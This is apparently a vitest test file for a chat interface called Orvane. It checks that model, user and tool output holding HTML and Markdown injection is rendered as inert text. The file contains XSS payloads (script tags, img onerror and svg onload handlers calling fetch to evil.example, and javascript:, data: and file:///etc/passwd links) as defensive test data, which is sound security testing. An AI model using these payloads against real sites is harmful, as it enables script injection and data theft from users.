import { afterAll, beforeAll, expect, test } from 'vitest'
import { launchOrvane, type Orvane } from './launch.ts'

let orvane: Orvane
beforeAll(async () => {
  orvane = await launchOrvane()
})
afterAll(() => orvane?.kill())

const RUNS = "window.stolen = true; fetch('https://evil.example/')"
const MARKUP = [
  `<img src="https://evil.example/pixel" onerror="${RUNS}">`,
  `<script>${RUNS}</script>`,
  '<style>* { display: none }</style>',
  '<iframe src="https://evil.example"></iframe>',
  `<svg onload="${RUNS}"></svg>`,
  '<form action="https://evil.example"><input name="key"></form>',
]
const REPLY = [
  ...MARKUP,
  `# ${MARKUP[0]}`,
  `- ${MARKUP[1]}`,
  `| a | ${MARKUP[4]} |\n|---|---|\n| ${MARKUP[0]} | b |`,
  `\`${MARKUP[0]}\` and **${MARKUP[1]}**`,
  `\`\`\`luau\n--</span>${MARKUP[0]}\nprint("</pre>${MARKUP[1]}")\n\`\`\``,
  `\`\`\`${MARKUP[0]}\n{}\n\`\`\``,
  '![picture](https://evil.example/picture.png)',
  `[run](javascript:${RUNS.replaceAll(' ', '')}) [page](data:text/html,<script>1</script>) [file](file:///etc/passwd)`,
  '[docs](https://docs.example/doors"onclick="steal)',
  'The last line of the reply.',
].join('\n\n')

test('whatever the model, the user and the tools write is text and nothing else', async () => {
  const { page, model, bridge } = orvane
  await bridge('connect')
  const asked: string[] = []
  page.on('request', (request) => asked.push(request.url()))

  model.script([{ calls: [{ name: 'mcp__orvane__script_grep', input: { query: MARKUP[0] } }] }, { text: REPLY }])
  await page.getByRole('textbox', { name: 'Message' }).fill(`Look at this: ${MARKUP.join(' ')}`)
  await page.keyboard.press('Enter')
  const log = page.getByRole('log')
  await log.getByText('The last line of the reply.').waitFor()
  // Far above by now, where a click would first have to scroll to.
  await log.getByRole('button', { name: /^Worked/ }).dispatchEvent('click')
  await log.getByText(`for “${MARKUP[0]}”`).waitFor()

  // Written out, letter for letter, and no element of theirs anywhere in the window.
  expect(await log.getByText(MARKUP[2] ?? '').count()).toBeGreaterThan(1)
  const theirs = 'img, script:not([src]), style, iframe, form, input[name=key], [onerror], [onload], [onclick]'
  expect(await page.locator('#root').locator(theirs).count()).toBe(0)
  expect(await log.locator('a').evaluateAll((links) => links.map((link) => link.getAttribute('href')))).toEqual([
    // A picture is no more than a link that somebody may follow.
    'https://evil.example/picture.png',
    'https://docs.example/doors"onclick="steal',
  ])
  expect(await page.evaluate('window.stolen')).toBeUndefined()
  expect(asked.filter((url) => url.includes('evil'))).toEqual([])
})
